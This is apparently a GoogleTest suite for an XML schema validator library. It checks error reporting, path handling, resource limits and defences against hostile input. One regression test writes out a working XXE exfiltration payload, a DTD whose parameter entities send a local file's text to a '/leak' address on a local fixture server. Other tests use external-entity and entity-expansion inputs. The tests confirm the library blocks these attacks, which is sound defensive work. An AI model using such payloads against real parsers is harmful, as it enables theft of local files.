// The validator library through its C interface, as the program calls it.
#include <gtest/gtest.h>

#ifdef _WIN32
#include <windows.h>
#else
#include <sys/stat.h>
#include <unistd.h>
#endif

#include <cstdio>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "AttributeLimitCases.h"
#include "HostileSchemas.h"
#include "HttpFixtureServer.h"
#include "autostring/AutoString.hpp"
#include "mwxmlvalidator/mwXmlValidator.h"

namespace {

namespace fs = std::filesystem;
using zv::autostring::ToUtf16;
using zv::autostring::ToUtf8;

// The trailing slash matters twice: fixture names are appended to it directly, and some cases pass
// the constant itself as the path of a folder.
const std::string kData = std::string(ZV_TEST_DATA) + "/mwxmlvalidator/";

// One call's record, read into plain values; the texts are freed at once,
// so the sanitizer run sees any string the library allocates wrongly.
struct Verdict {
    // Holds the record's own status field, kept apart from the call's return value so that a test
    // can require the two to agree.
    int32_t status = 0;
    int32_t returned = 0;
    int32_t line = 0;
    int32_t column = 0;
    std::string message;
    std::string source;
    // Kept because the converted text is a plain string, in which a null message can no longer be
    // told from an empty one.
    bool messageNull = true;
};

// Runs one validation and copies the record into a Verdict. Without limits it goes through
// ValidateFilePath, with them through ValidateFilePathWithLimits, so both entry points get
// exercised. It asserts nothing itself, which leaves each test free to expect any outcome.
Verdict Check(const std::string& xml, const std::string& schema, const TValidationLimits* limits = nullptr) {
    TValidationResult result{};
    result.StatusCode = 12345;  // must be overwritten
    // Both UTF-16 strings are named variables because the call gets only bare pointers into them,
    // so they have to outlive it.
    const std::u16string xml16 = ToUtf16(xml);
    const std::u16string schema16 = ToUtf16(schema);
    Verdict v;
    v.returned = limits == nullptr ? ValidateFilePath(xml16.c_str(), schema16.c_str(), &result)
                                   : ValidateFilePathWithLimits(xml16.c_str(), schema16.c_str(), &result, limits);
    v.status = result.StatusCode;
    v.line = result.LineNumer;
    v.column = result.LinePosition;
    // Has to be read before the string is freed, as do the two conversions below, which copy the
    // text into strings that outlive the record.
    v.messageNull = result.ErrorMessage == nullptr;
    v.message = ToUtf8(result.ErrorMessage);
    v.source = ToUtf8(result.SourceUri);
    // The caller owns both texts whatever the status, so they are released on every path, valid
    // results included.
    zvAutoStringFree(result.ErrorMessage);
    zvAutoStringFree(result.SourceUri);
    return v;
}

// One row of the table: two inputs and what the record must hold for them. The message is matched
// by a part, the source address as a whole.
struct Case {
    const char* name;
    std::string xml;
    std::string schema;
    int32_t status;
    // A value of -1 switches off the column check too, as in the entity expansion case, where only
    // the status and a part of the message count.
    int32_t line;  // -1: not checked
    int32_t column;
    // Not looked at when the expected status is valid, since the message must then be null.
    const char* messageHas;
    std::string sourceIs;  // "": not checked
};

// GoogleTest finds this by argument-dependent lookup and prints the case's name on failure;
// otherwise it would dump the bytes of the structure.
void PrintTo(const Case& c, std::ostream* os) { *os << c.name; }

// The file: address the library gives a local path: of the absolute path,
// blanks escaped; on Windows with its drive ("file:///C:/...").
std::string FileUriOfPath(const std::string& path) {
#ifdef _WIN32
    std::string uri = "file:///" + fs::absolute(fs::u8path(path)).generic_u8string();
#else
    std::string uri = "file://" + path;
#endif
    for (size_t blank = uri.find(' '); blank != std::string::npos; blank = uri.find(' ')) uri.replace(blank, 1, "%20");
    return uri;
}

std::string FileUri(const std::string& name) { return FileUriOfPath(kData + name); }

// Has no state of its own; it only gives the parameterized test its Case.
class LocalCases : public ::testing::TestWithParam<Case> {};

// Runs one row with the default limits. The return value and the record's status must both equal
// the expected one, so a caller may rely on either.
TEST_P(LocalCases, ReportsStatusAndFirstProblem) {
    const Case& c = GetParam();
    const Verdict v = Check(c.xml, c.schema);
    EXPECT_EQ(v.status, c.status);
    EXPECT_EQ(v.returned, c.status);
    if (c.line >= 0) {
        EXPECT_EQ(v.line, c.line);
        EXPECT_EQ(v.column, c.column);
    }
    // A valid document must leave the message null, not merely empty, so callers can test the
    // pointer.
    if (c.status == MWXV_VALID) {
        EXPECT_TRUE(v.messageNull);
    } else {
        EXPECT_NE(v.message.find(c.messageHas), std::string::npos) << v.message;
    }
    // An empty expectation means the source address is left unchecked, not that it must be empty.
    if (!c.sourceIs.empty()) {
        EXPECT_EQ(v.source, c.sourceIs);
    }
}

INSTANTIATE_TEST_SUITE_P(
    Library, LocalCases,
    ::testing::Values(
        Case{"valid", kData + "valid.xml", kData + "order.xsd", MWXV_VALID, 0, 0, "", ""},
        Case{"schemaAsFileUrl", kData + "valid.xml", "file://" + kData + "order.xsd", MWXV_VALID, 0, 0, "", ""},
        Case{"facetInIncludedType", kData + "invalid-quantity-three-decimals.xml", kData + "order.xsd", MWXV_INVALID, 5,
             62, "2.505", FileUri("invalid-quantity-three-decimals.xml")},
        Case{"identityConstraint", kData + "invalid-duplicate-lp.xml", kData + "order.xsd", MWXV_INVALID, 5, 19,
             "/Zamowienie/Pozycja[2]: w elemencie 'Zamowienie' wartość powtarza się, a musi być niepowtarzalna (unique)", ""},
        Case{"rootInOtherNamespace", kData + "wrong-namespace.xml", kData + "order.xsd", MWXV_INVALID, 2, 48,
             "Zamowienie", ""},
        Case{"malformed", kData + "malformed-missing-end-tag.xml", kData + "order.xsd", MWXV_NOT_WELL_FORMED, 5, 3,
             "Pozycja", FileUri("malformed-missing-end-tag.xml")},
        // Stopped at the expansion limit, not expanded a billion times.
        Case{"entityExpansionBomb", kData + "entity-expansion-bomb.xml", kData + "order.xsd", MWXV_NOT_WELL_FORMED, -1,
             0, "encje zadeklarowane w dokumencie rozwijają się ponad limit (100000 rozwinięć)", ""},
        Case{"schemaWithUndefinedType", kData + "valid.xml", kData + "broken-schema-undefined-type.xsd",
             MWXV_SCHEMA_ERROR, 5, 50, "TBrak", FileUri("broken-schema-undefined-type.xsd")},
        // A schema document that is no XML is named with what is wrong,
        // at its own place, as the libxml2 methods name it.
        Case{"plainTextSchema", kData + "valid.xml", kData + "plain-text-schema.xsd", MWXV_SCHEMA_ERROR, 1, 1,
             "plain-text-schema.xsd' nie jest poprawnym dokumentem XML: To nie jest dokument XML: treść nie zaczyna "
             "się od znacznika '<'",
             FileUri("plain-text-schema.xsd")},
        Case{"plainTextInclude", kData + "valid.xml", kData + "includes-plain-text.xsd", MWXV_SCHEMA_ERROR, 1, 1,
             "plain-text-schema.xsd' nie jest poprawnym dokumentem XML: To nie jest dokument XML",
             FileUri("plain-text-schema.xsd")},
        Case{"malformedSchema", kData + "valid.xml", kData + "malformed-schema.xsd", MWXV_SCHEMA_ERROR, 4, 3,
             "malformed-schema.xsd' nie jest poprawnym dokumentem XML: Oczekiwano znacznika zamykającego </xs:element>",
             FileUri("malformed-schema.xsd")},
        Case{"emptySchemaPath", kData + "valid.xml", "", MWXV_BAD_ARGUMENT, 0, 0, "pusta", ""},
        Case{"emptyXmlPath", "", kData + "order.xsd", MWXV_BAD_ARGUMENT, 0, 0, "pusta", ""},
        Case{"folderAsSchema", kData + "valid.xml", kData, MWXV_SCHEMA_ERROR, 0, 0, "folderem", ""},
        Case{"missingSchema", kData + "valid.xml", kData + "brak.xsd", MWXV_SCHEMA_ERROR, 0, 0, "brak.xsd", ""},
        Case{"missingXml", kData + "brak.xml", kData + "order.xsd", MWXV_CANNOT_READ, 0, 0,
             "brak.xml\": nie ma takiego pliku",
             FileUri("brak.xml")},
        Case{"folderAsXml", kData, kData + "order.xsd", MWXV_CANNOT_READ, 0, 0, "folderem", ""},
        // A schema without a target namespace serves a document without one,
        // though the document does not name it.
        Case{"noNamespaceValid", kData + "no-namespace-valid.xml", kData + "no-namespace.xsd", MWXV_VALID, 0, 0, "",
             ""},
        Case{"noNamespaceInvalid", kData + "no-namespace-invalid.xml", kData + "no-namespace.xsd", MWXV_INVALID, 4, 26,
             "/Spis/Pozycja[2]", ""},
        // Entities the document declares itself are plain XML.
        Case{"internalEntities", kData + "internal-entities.xml", kData + "order.xsd", MWXV_VALID, 0, 0, "", ""},
        Case{"internalEntityValueChecked", kData + "internal-entities-invalid.xml", kData + "order.xsd", MWXV_INVALID,
             7, 61, "/Zamowienie/Pozycja/Ilosc", ""},
        Case{"undeclaredEntity", kData + "undeclared-entity.xml", kData + "order.xsd", MWXV_NOT_WELL_FORMED, 3, 16,
             "brak", ""},
        // What the schema allows is named, though Xerces' own text does not.
        Case{"enumerationListsTheAllowedValues", kData + "allowed-values-enumeration.xml", kData + "allowed-values.xsd",
             MWXV_INVALID, -1, 0,
             "/Faktura/Rodzaj: wartość 'vat' jest niedozwolona; dozwolona jest jedna z wartości: VAT, KOREKTA, ZAL "
             "(wielkość liter ma znaczenie: 'VAT')",
             ""},
        // An attribute's enumeration: the attribute and its values, cut
        // as an element's; of two enumerated attributes, the one whose
        // value is wrong.
        Case{"attributeEnumerationListsTheAllowedValues", kData + "allowed-values-attribute.xml",
             kData + "allowed-values.xsd", MWXV_INVALID, 2, 23,
             "/Faktura: atrybut waluta: wartość 'pln' jest niedozwolona; dozwolona jest jedna z wartości: PLN, EUR, USD "
             "(wielkość liter ma znaczenie: 'PLN')",
             ""},
        Case{"attributeEnumerationIsCutAsForElements", kData + "allowed-values-attribute-long.xml",
             kData + "allowed-values.xsd", MWXV_INVALID, 6, 38,
             "/Faktura/Pozycja[2]: atrybut jm: wartość 'sztuka' jest niedozwolona; dozwolona jest jedna z wartości: szt, "
             "kg, g, t, m, cm, mm, l, ml, h, ... (jeszcze 2)",
             ""},
        // With an internal subset the general scanner reads the start tag.
        Case{"attributeEnumerationWithAnInternalSubset", kData + "allowed-values-attribute-subset.xml",
             kData + "allowed-values.xsd", MWXV_INVALID, 8, 36, "/Faktura/Pozycja: atrybut jm: wartość 'sztuka' jest niedozwolona", ""},
        Case{"fixedValueIsNamed", kData + "allowed-values-fixed.xml", kData + "allowed-values.xsd", MWXV_INVALID, -1, 0,
             "/Faktura/KodKraju: treść elementu 'KodKraju' różni się od wartości stałej 'PL' wymaganej przez schemat", ""}),
    [](const auto& p) { return std::string(p.param.name); });

// One namespace imported from two schema documents takes the declarations
// of both, with the schema-only scanner and with the general one (a document
// with a DOCTYPE).
TEST(Library, OneNamespaceImportedTwiceTakesBothDocuments) {
    for (const char* xml : {"two-imports.xml", "two-imports-doctype.xml"}) {
        SCOPED_TRACE(xml);
        const Verdict v = Check(kData + xml, kData + "two-imports.xsd");
        EXPECT_EQ(v.status, MWXV_VALID) << v.message;
    }
}

// With a null document path the record is still filled in, so the status can be read from both
// places. With a null record only the return value is left to carry it.
TEST(Library, NullArgumentsGiveANegativeStatusAndNoCrash) {
    TValidationResult result{};
    const std::u16string schema = ToUtf16(kData + "order.xsd");
    EXPECT_EQ(ValidateFilePath(nullptr, schema.c_str(), &result), MWXV_BAD_ARGUMENT);
    EXPECT_EQ(result.StatusCode, MWXV_BAD_ARGUMENT);
    zvAutoStringFree(result.ErrorMessage);
    // Both paths are usable strings here, so the missing record is the only thing the call can
    // object to.
    EXPECT_EQ(ValidateFilePath(schema.c_str(), schema.c_str(), nullptr), MWXV_BAD_ARGUMENT);
}

// Checks the length stored with the string against the one counted up to the terminating zero.
// They agree only if the text is terminated at the right place and has no zero inside.
TEST(Library, TextsAreAutomationStringsOfTheCaller) {
    TValidationResult result{};
    const std::u16string xml = ToUtf16(kData + "invalid-quantity-three-decimals.xml");
    const std::u16string schema = ToUtf16(kData + "order.xsd");
    ValidateFilePath(xml.c_str(), schema.c_str(), &result);
    ASSERT_NE(result.ErrorMessage, nullptr);
    const size_t length = std::char_traits<char16_t>::length(result.ErrorMessage);
    EXPECT_EQ(zvAutoStringLength(result.ErrorMessage), length);
    // The byte length leaves out the terminator and counts two bytes for each UTF-16 unit: a text
    // of 10 units has 20 bytes.
    EXPECT_EQ(zvAutoStringByteLength(result.ErrorMessage), 2 * length);
    zvAutoStringFree(result.ErrorMessage);
    zvAutoStringFree(result.SourceUri);
}

// Paths reach Xerces without the locale's code page in between.
TEST(Library, PolishLettersAndBlanksInPaths) {
    const fs::path folder = fs::temp_directory_path() / fs::u8path("zv-dll Zażółć gęślą jaźń");
    fs::remove_all(folder);
    fs::create_directories(folder);
    for (const char* name : {"order.xsd", "types.xsd"}) fs::copy_file(kData + name, folder / name);
    fs::copy_file(kData + "invalid-quantity-three-decimals.xml", folder / fs::u8path("zamówienie nr 1.xml"));
    const std::string base = folder.u8string() + "/";

    const Verdict v = Check(base + "zamówienie nr 1.xml", base + "order.xsd");
    EXPECT_EQ(v.status, MWXV_INVALID) << v.message;
    EXPECT_EQ(v.line, 5);
    EXPECT_EQ(v.source, FileUriOfPath(base + "zamówienie nr 1.xml"));
    fs::remove_all(folder);
}

// Validates two local documents against a schema on the fixture server, whose request log then
// shows what was fetched and in which order.
TEST(Library, SchemaByWebAddressFetchesItsRelativeIncludeFromTheSameServer) {
    zv::test::HttpFixtureServer server(kData);
    EXPECT_EQ(Check(kData + "valid.xml", server.Url("/order.xsd")).status, MWXV_VALID);
    const Verdict invalid = Check(kData + "invalid-quantity-three-decimals.xml", server.Url("/order.xsd"));
    EXPECT_EQ(invalid.status, MWXV_INVALID);
    EXPECT_EQ(invalid.line, 5);
    // Two calls give four requests, the schema and then its include each time, so nothing fetched
    // by the first call is reused by the second.
    const std::vector<std::string> expected{"/order.xsd", "/types.xsd", "/order.xsd", "/types.xsd"};
    EXPECT_EQ(server.Requests(), expected);
}

// Regression: a schema's internal subset fetched a DTD from an address of its
// own choosing, which put a local file into the address of a second fetch.
TEST(Library, ASchemaCannotSendALocalFileOut) {
    // The server's request log is the evidence in this test, so the verdict of the call is thrown
    // away.
    zv::test::HttpFixtureServer server(kData);
    // Expanding "all" declares "send", whose address contains the text of "file"; expanding "send"
    // would then request that address. The inner percent sign is written as a character reference
    // because a bare one would be taken as a parameter entity reference while the value is still
    // being read.
    server.Serve("/evil.dtd", 200,
                 "<!ENTITY % all \"<!ENTITY &#x25; send SYSTEM '" + server.Url("/leak?d=%file;") +
                     "'>\">\n%all;\n%send;\n");
    // The subset defines "file" as a local schema and "dtd" as the served DTD, then expands "dtd".
    // Everything after that depends on this one fetch. The schema below the subset is an ordinary
    // one.
    server.Serve("/hostile.xsd", 200,
                 "<?xml version=\"1.0\"?>\n<!DOCTYPE xsd:schema [\n<!ENTITY % file SYSTEM \"file://" + kData +
                     "types.xsd\">\n<!ENTITY % dtd SYSTEM \"" + server.Url("/evil.dtd") +
                     "\">\n%dtd;\n]>\n<xsd:schema xmlns:xsd=\"http://www.w3.org/2001/XMLSchema\">"
                     "<xsd:element name=\"order\" type=\"xsd:string\"/></xsd:schema>\n");

    (void)Check(kData + "valid.xml", server.Url("/hostile.xsd"));

    // The list must hold the schema alone. A request for the DTD would already fail the test, even
    // if no request for the leak address followed.
    EXPECT_EQ(server.Requests(), std::vector<std::string>{"/hostile.xsd"});
}

// Goes through a set of served schemas and checks two ways out for local content: the message
// returned to the caller and the requests that reach the server.
TEST(Library, AHostileSchemaNeverSendsALocalFileAway) {
    zv::test::HttpFixtureServer server(kData);
    for (const zv::test::HostileCase& c : zv::test::ServeHostileSchemas(server)) {
        SCOPED_TRACE(c.name);
        const Verdict v = Check(kData + "valid.xml", server.Url(c.schemaPath));
        // The failure text prints the whole message, which shows where the content turned up.
        EXPECT_EQ(v.message.find(zv::test::kSecretContent), std::string::npos) << v.message;
        EXPECT_TRUE(zv::test::OnlySchemasRequested(server));
    }
    // One of the schemas is run again for its wording: the user must be told why the import was
    // refused, not just that the schema failed.
    const Verdict v = Check(kData + "valid.xml", server.Url("/imports-local-file.xsd"));
    EXPECT_EQ(v.status, MWXV_SCHEMA_ERROR);
    EXPECT_NE(v.message.find("schemat pobrany z adresu internetowego nie może wskazywać pliku lokalnego"), std::string::npos)
        << v.message;
}

// Three ways for a fetch to fail: nothing listens on the port, the server answers 404, or the
// schema arrives but its include does not.
TEST(Library, UnreachableSchemaGivesSchemaErrorNamingTheAddress) {
    zv::test::HttpFixtureServer server(kData);
    server.Serve("/gone.xsd", 404, "");
    server.Serve("/include-gone.xsd", 200,
                 R"(<xsd:schema xmlns:xsd="http://www.w3.org/2001/XMLSchema"><xsd:include schemaLocation="gone.xsd"/></xsd:schema>)");
    // The port comes from a helper instead of being fixed, so the case does not depend on what
    // happens to run on the machine.
    const std::string closed = "http://127.0.0.1:" + std::to_string(zv::test::ClosedPort()) + "/order.xsd";
    struct {
        std::string schema;
        std::string messageHas;
    } const cases[] = {
        {closed, closed},
        {server.Url("/gone.xsd"), "404"},
        {server.Url("/include-gone.xsd"), server.Url("/gone.xsd")},
    };
    // In the last case the message must name the included address, not the one passed to the call,
    // because that is the one the user has to look into.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.schema);
        const Verdict v = Check(kData + "valid.xml", c.schema);
        EXPECT_EQ(v.status, MWXV_SCHEMA_ERROR);
        EXPECT_NE(v.message.find(c.messageHas), std::string::npos) << v.message;
    }
}

// A group with maxOccurs="10000" around a choice and an element bounded at
// 1000 makes Xerces-C unroll millions of positions (the library counts large
// bounds itself only where one element's children tell them); without a
// budget the call takes minutes.
TEST(Library, SchemaBeyondItsBudgetStopsWithAMessageNamingTheOtherMethod) {
    // The limits are, in order, milliseconds and bytes for the schema, then the budget for the
    // document. The first case allows 300 ms. The second allows 8 << 20 = 8388608 bytes, shown as
    // 8 MB, and ten minutes, so that memory runs out well before time does.
    struct {
        const char* name;
        TValidationLimits limits;
        const char* messageHas;
    } const cases[] = {
        {"time", {300, 0, 0}, "czasu (300 ms)"},
        {"memory", {600'000, 8u << 20, 0}, "pamięci (8 MB)"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Verdict v = Check(kData + "explosive.xml", kData + "explosive-maxoccurs-group.xsd", &c.limits);
        EXPECT_EQ(v.status, MWXV_SCHEMA_TOO_LARGE);
        EXPECT_NE(v.message.find(c.messageHas), std::string::npos) << v.message;
        EXPECT_NE(v.message.find("\"IXMLDOM\""), std::string::npos) << v.message;
        // The source must be the schema and not the document, since it is the schema that used up
        // the budget.
        EXPECT_EQ(v.source, FileUri("explosive-maxoccurs-group.xsd"));
    }
}

// Nothing of a call, a stopped one included, carries over to the next.
TEST(Library, CallsAreIndependent) {
    // Only the explosive schema gets this limit; the calls around it run with the defaults.
    const TValidationLimits tight{200, 0, 0};
    // The second round is the real check: its valid document comes right after a stopped
    // compilation and a document that failed to parse.
    for (int round = 0; round < 2; ++round) {
        SCOPED_TRACE(round);
        EXPECT_EQ(Check(kData + "valid.xml", kData + "order.xsd").status, MWXV_VALID);
        EXPECT_EQ(Check(kData + "explosive.xml", kData + "explosive-maxoccurs-group.xsd", &tight).status,
                  MWXV_SCHEMA_TOO_LARGE);
        EXPECT_EQ(Check(kData + "malformed-missing-end-tag.xml", kData + "order.xsd").status, MWXV_NOT_WELL_FORMED);
    }
}

TEST(Library, DocumentBudgetStopsAsAnInternalErrorNotAsSchemaTooLarge) {
    // The zeros do not mean a budget of nothing: the schema is expected to compile, so that the
    // call gets as far as the document and its budget of 1.
    const TValidationLimits tinyDocument{0, 0, 1};
    const Verdict v = Check(kData + "valid.xml", kData + "order.xsd", &tinyDocument);
    EXPECT_EQ(v.status, MWXV_INTERNAL_ERROR);
    EXPECT_NE(v.message.find("pamięci"), std::string::npos) << v.message;
}

// The library runs inside a window program: nothing of it may reach the
// console, whatever the outcome.
TEST(Library, WritesNothingToStdoutOrStderr) {
    zv::test::HttpFixtureServer server(kData);
    server.Serve("/gone.xsd", 404, "<html>not here</html>");
    const std::string captured = (fs::temp_directory_path() / "zv-dll-console.txt").string();
    std::fflush(stdout);
    std::fflush(stderr);
    const int savedOut = dup(1);
    const int savedErr = dup(2);
    std::FILE* sink = std::fopen(captured.c_str(), "wb");
    ASSERT_NE(sink, nullptr);
    dup2(fileno(sink), 1);
    dup2(fileno(sink), 2);

    const TValidationLimits tight{200, 0, 0};
    std::vector<int32_t> statuses{
        Check(kData + "valid.xml", kData + "order.xsd").status,
        Check(kData + "invalid-quantity-three-decimals.xml", kData + "order.xsd").status,
        Check(kData + "malformed-missing-end-tag.xml", kData + "order.xsd").status,
        Check(kData + "valid.xml", kData + "broken-schema-undefined-type.xsd").status,
        Check(kData + "valid.xml", server.Url("/gone.xsd")).status,
        Check(kData + "valid.xml", server.Url("/order.xsd")).status,
        Check(kData + "explosive.xml", kData + "explosive-maxoccurs-group.xsd", &tight).status,
    };

    std::fflush(stdout);
    std::fflush(stderr);
    dup2(savedOut, 1);
    dup2(savedErr, 2);
    close(savedOut);
    close(savedErr);
    std::fclose(sink);
    std::stringstream written;
    {
        // Closed before it is removed: Windows refuses to remove an open file.
        std::ifstream in(captured, std::ios::binary);
        written << in.rdbuf();
    }
    fs::remove(captured);

    EXPECT_EQ(written.str(), "");
    const std::vector<int32_t> expected{MWXV_VALID,        MWXV_INVALID, MWXV_NOT_WELL_FORMED, MWXV_SCHEMA_ERROR,
                                        MWXV_SCHEMA_ERROR, MWXV_VALID,   MWXV_SCHEMA_TOO_LARGE};
    EXPECT_EQ(statuses, expected);
}

// Only the document's own internal subset is read: an external entity is
// never requested, and a document that needs one is not called valid.
TEST(Library, ExternalEntityIsNeverReadAndTheDocumentIsNotCalledValid) {
    zv::test::HttpFixtureServer server(kData);
    // The body is a plain number, which would fill the quantity element if the entity were
    // fetched.
    server.Serve("/tajne.txt", 200, "10");
    const fs::path folder = fs::temp_directory_path() / "zv-dll-external-entity";
    fs::create_directories(folder);
    const std::string xml = (folder / "zamowienie.xml").string();
    struct {
        const char* name;
        std::string systemId;
    } const cases[] = {{"web", server.Url("/tajne.txt")}, {"file", "file://" + kData + "valid.xml"}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // The stream is a temporary, closed at the end of this statement, so the file is complete
        // before it is validated. The second case overwrites the first one's file.
        std::ofstream(xml, std::ios::binary)
            << "<?xml version=\"1.0\"?>\n<!DOCTYPE Zamowienie [\n<!ENTITY ilosc SYSTEM \"" << c.systemId
            << "\">\n]>\n<Zamowienie xmlns=\"http://zvsondrex.test/zamowienie\"><Numer>1</Numer>"
               "<Pozycja lp=\"1\"><Nazwa>A</Nazwa><Ilosc>&ilosc;</Ilosc></Pozycja></Zamowienie>\n";
        const Verdict v = Check(xml, kData + "order.xsd");
        EXPECT_EQ(v.status, MWXV_CANNOT_READ) << v.message;
        // The message must name the address the document asked for, which tells the user what was
        // left unread.
        EXPECT_NE(v.message.find(c.systemId), std::string::npos) << v.message;
        EXPECT_EQ(v.line, 5);
    }
    // Checked once after both cases: neither the web address nor the local one may lead to a
    // request.
    EXPECT_TRUE(server.Requests().empty());
    fs::remove_all(folder);
}

// A named pipe would block the open until a writer comes, a device may never
// end: only regular files are read, and anything else is refused at once.
TEST(Library, OnlyRegularFilesAreOpened) {
#ifdef _WIN32
    // A pipe a server holds open (an instance for each case that opens it),
    // and the null device.
    const std::string fifo = R"(\\.\pipe\zv-dll-not-regular)";
    HANDLE pipes[2];
    for (HANDLE& pipe : pipes) {
        pipe = CreateNamedPipeA(fifo.c_str(), PIPE_ACCESS_DUPLEX, PIPE_TYPE_BYTE, PIPE_UNLIMITED_INSTANCES, 4096, 4096,
                                0, nullptr);
        ASSERT_NE(pipe, INVALID_HANDLE_VALUE);
    }
    const std::string device = "NUL";
#else
    const fs::path folder = fs::temp_directory_path() / "zv-dll-not-regular";
    fs::remove_all(folder);
    fs::create_directories(folder);
    const std::string fifo = (folder / "potok.xml").string();
    ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
    const std::string device = "/dev/zero";
#endif
    struct {
        const char* name;
        std::string xml;
        std::string schema;
        int32_t status;
    } const cases[] = {
        {"fifoAsXml", fifo, kData + "order.xsd", MWXV_CANNOT_READ},
        {"deviceAsXml", device, kData + "order.xsd", MWXV_CANNOT_READ},
        {"fifoAsSchema", kData + "valid.xml", fifo, MWXV_SCHEMA_ERROR},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Verdict v = Check(c.xml, c.schema);
        EXPECT_EQ(v.status, c.status);
        EXPECT_NE(v.message.find("to nie zwykły plik, lecz "), std::string::npos) << v.message;
    }
#ifdef _WIN32
    for (HANDLE pipe : pipes) CloseHandle(pipe);
#else
    fs::remove_all(folder);
#endif
}

// The library keeps the list of an element's children short by leaving out
// rows that repeat in place; every content-model fault around long runs is
// still found where Xerces finds it with the whole list.
TEST(Library, LongRunsOfChildrenKeepEveryContentModelFault) {
    const fs::path folder = fs::temp_directory_path() / "zv-dll-rows";
    fs::create_directories(folder);
    using Parts = std::vector<std::pair<const char*, int>>;
    // Each case lists runs of one element name with their lengths. The runs sit close to the
    // bounds: 100 of Limited pass and 101 do not, 150 of Many pass and 99 do not. Others break the
    // order instead, by leaving out a run or bringing Row back after Many.
    struct {
        const char* name;
        Parts parts;
        int32_t status;
        int32_t line;
        const char* messageHas;
    } const cases[] = {
        {"valid", {{"Head", 1}, {"Row", 200}, {"Limited", 100}, {"Many", 150}, {"A", 1}, {"B", 80}, {"A", 1}, {"Tail", 1}},
         MWXV_VALID, 0, ""},
        {"missingTail", {{"Head", 1}, {"Row", 200}, {"Many", 150}, {"A", 1}, {"B", 80}}, MWXV_INVALID, 435,
         "/Rows: brakuje wymaganego elementu podrzędnego; kolejność według schematu: Head, Row"},
        {"boundedRunTooLong", {{"Head", 1}, {"Row", 200}, {"Limited", 101}, {"Many", 150}, {"A", 1}, {"Tail", 1}},
         MWXV_INVALID, 457, "'Limited'"},
        {"runBelowItsMinimum", {{"Head", 1}, {"Row", 200}, {"Many", 99}, {"A", 1}, {"Tail", 1}}, MWXV_INVALID, 305,
         "'A'"},
        {"rowsAgainAfterOthers", {{"Head", 1}, {"Row", 200}, {"Many", 150}, {"Row", 70}, {"A", 1}, {"Tail", 1}},
         MWXV_INVALID, 426, "'Row'"},
        {"noRows", {{"Head", 1}, {"Many", 150}, {"A", 1}, {"Tail", 1}}, MWXV_INVALID, 156, "'Many'"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string xml = (folder / "rows.xml").string();
        {
            std::ofstream out(xml, std::ios::binary);
            out << "<?xml version=\"1.0\"?>\n<Rows>\n";
            for (const auto& [name, count] : c.parts)
                for (int i = 0; i < count; ++i) out << "<" << name << ">1</" << name << ">\n";
            out << "</Rows>\n";
        }
        const Verdict v = Check(xml, kData + "rows.xsd");
        EXPECT_EQ(v.status, c.status) << v.message;
        EXPECT_EQ(v.line, c.line);
        // For the valid case the part looked for is empty, which is found in any text, so this
        // check passes there by itself.
        EXPECT_NE(v.message.find(c.messageHas), std::string::npos) << v.message;
    }
    fs::remove_all(folder);
}

// As deep as libxml2 goes with its large-document option, no deeper.
TEST(Library, NestingUpToTheLimitIsAcceptedDeeperIsRefused) {
    const fs::path folder = fs::temp_directory_path() / "zv-dll-nesting";
    fs::create_directories(folder);
    // The schema lets "e" hold one optional "e", so every depth satisfies it and the nesting limit
    // alone decides the outcome.
    const std::string xsd = (folder / "e.xsd").string();
    std::ofstream(xsd, std::ios::binary)
        << "<xsd:schema xmlns:xsd=\"http://www.w3.org/2001/XMLSchema\">"
           "<xsd:element name=\"e\"><xsd:complexType><xsd:sequence>"
           "<xsd:element ref=\"e\" minOccurs=\"0\"/></xsd:sequence></xsd:complexType></xsd:element></xsd:schema>\n";
    // The first two depths stand on either side of the limit. The third goes far beyond it and
    // must be stopped at the same place as the second.
    struct {
        int depth;
        int32_t status;
    } const cases[] = {{2048, MWXV_VALID}, {2049, MWXV_NOT_WELL_FORMED}, {100000, MWXV_NOT_WELL_FORMED}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.depth);
        const std::string xml = (folder / "e.xml").string();
        {
            std::ofstream out(xml, std::ios::binary);
            out << "<?xml version=\"1.0\"?>\n";
            // All tags go on one line without blanks, which lets the expected column be worked out
            // from the depth.
            for (int i = 0; i < c.depth; ++i) out << "<e>";
            for (int i = 0; i < c.depth; ++i) out << "</e>";
            out << "\n";
        }
        const Verdict v = Check(xml, xsd);
        EXPECT_EQ(v.status, c.status) << v.message;
        if (c.status != MWXV_VALID) {
            EXPECT_NE(v.message.find("Zagnieżdżenie elementów przekracza dopuszczalne 2048 poziomów."),
                      std::string::npos)
                << v.message.substr(0, 200);
            EXPECT_EQ(v.line, 2);
            // Each start tag is three columns wide, so the 2049th ends at column 6147 and the
            // place just past it is 6148. The result does not depend on how many more tags follow.
            EXPECT_EQ(v.column, 2049 * 3 + 1);
        }
    }
    fs::remove_all(folder);
}

// The same limit on an element's attributes as the other methods, counted
// as libxml2 counts them, with the same reason.
TEST(Library, AnElementPastTheAttributeLimitIsRefused) {
    const fs::path folder = fs::temp_directory_path() / "zv-dll-attributes";
    fs::create_directories(folder);
    const std::string xsd = (folder / "r.xsd").string();
    std::ofstream(xsd, std::ios::binary)
        << "<xsd:schema xmlns:xsd=\"http://www.w3.org/2001/XMLSchema\"><xsd:element name=\"r\"><xsd:complexType>"
           "<xsd:sequence><xsd:any processContents=\"skip\" minOccurs=\"0\" maxOccurs=\"unbounded\"/></xsd:sequence>"
           "</xsd:complexType></xsd:element></xsd:schema>\n";
    const std::string xml = (folder / "r.xml").string();
    for (const zv::test::AttributeLimitCase& c : zv::test::AttributeLimitCases()) {
        SCOPED_TRACE(c.name);
        std::ofstream(xml, std::ios::binary) << c.xml;
        const Verdict v = Check(xml, xsd);
        if (c.reason.empty()) {
            EXPECT_EQ(v.status, MWXV_VALID) << v.message.substr(0, 300);
        } else if (c.reason == "duplicate") {
            EXPECT_EQ(v.status, MWXV_NOT_WELL_FORMED);
            EXPECT_EQ(v.message.find("dopuszczalne"), std::string::npos) << v.message.substr(0, 300);
        } else {
            EXPECT_EQ(v.status, MWXV_NOT_WELL_FORMED);
            EXPECT_NE(v.message.find(c.reason), std::string::npos) << v.message.substr(0, 300);
            EXPECT_EQ(v.line, c.line);
        }
    }
    fs::remove_all(folder);
}

